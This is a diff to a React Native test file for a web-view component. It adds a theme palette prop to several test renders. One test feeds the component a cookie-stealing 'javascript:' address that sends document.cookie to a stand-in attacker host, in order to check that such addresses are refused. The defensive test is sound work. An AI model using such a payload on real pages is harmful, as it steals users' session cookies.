@@ -2,6 +2,7 @@ import { fireEvent, render, screen } from '@testing-library/react-native';
 import { WebPage } from '../../src/platform/WebPage';
 import { loadableWebAddress, REFUSED_ADDRESS_MESSAGE, FAILED_PAGE_MESSAGE } from '../../src/platform/webPage/address';
 import { frameSandbox } from '../../src/platform/webPage/frame';
+import { player } from '../../src/ui/theme';
 
 // What the native side sends: a synthetic event around the payload.
 const nativeEventOf = (nativeEvent: object) => ({ nativeEvent, persist: () => undefined, isDefaultPrevented: () => false });
@@ -34,7 +35,7 @@ describe('the web view', () => {
 
   it('never hands a non-http address to the web view: it says so in the player and logs it', () => {
     const logged = jest.spyOn(console, 'error').mockImplementation(() => undefined);
-    render(<WebPage address="javascript:fetch('//evil.example/?'+document.cookie)" title="Video player" />);
+    render(<WebPage address="javascript:fetch('//evil.example/?'+document.cookie)" title="Video player" palette={player} />);
     expect(webViews()).toHaveLength(0);
     expect(screen.getByText(REFUSED_ADDRESS_MESSAGE)).toBeTruthy();
     expect(logged).toHaveBeenCalledTimes(1);
@@ -42,7 +43,7 @@ describe('the web view', () => {
   });
 
   it('loads an http address with full-screen playback', () => {
-    render(<WebPage address="https://videos.example/watch?v=1" title="Video player" />);
+    render(<WebPage address="https://videos.example/watch?v=1" title="Video player" palette={player} />);
     const [view] = webViews();
     expect(view.props.source).toEqual({ uri: 'https://videos.example/watch?v=1' });
     expect(view.props.allowsFullscreenVideo).toBe(true);
@@ -55,7 +56,7 @@ describe('the web view', () => {
     ['httpError', { statusCode: 404, description: 'Not Found', url: 'https://videos.example/' }],
   ])('shows a short message in the player when the page fails (%s)', (event, nativeEvent) => {
     const logged = jest.spyOn(console, 'error').mockImplementation(() => undefined);
-    render(<WebPage address="https://videos.example/" title="Video player" />);
+    render(<WebPage address="https://videos.example/" title="Video player" palette={player} />);
     fireEvent(webViews()[0], event, nativeEventOf(nativeEvent));
     expect(webViews()).toHaveLength(0);
     expect(screen.getByText(FAILED_PAGE_MESSAGE)).toBeTruthy();
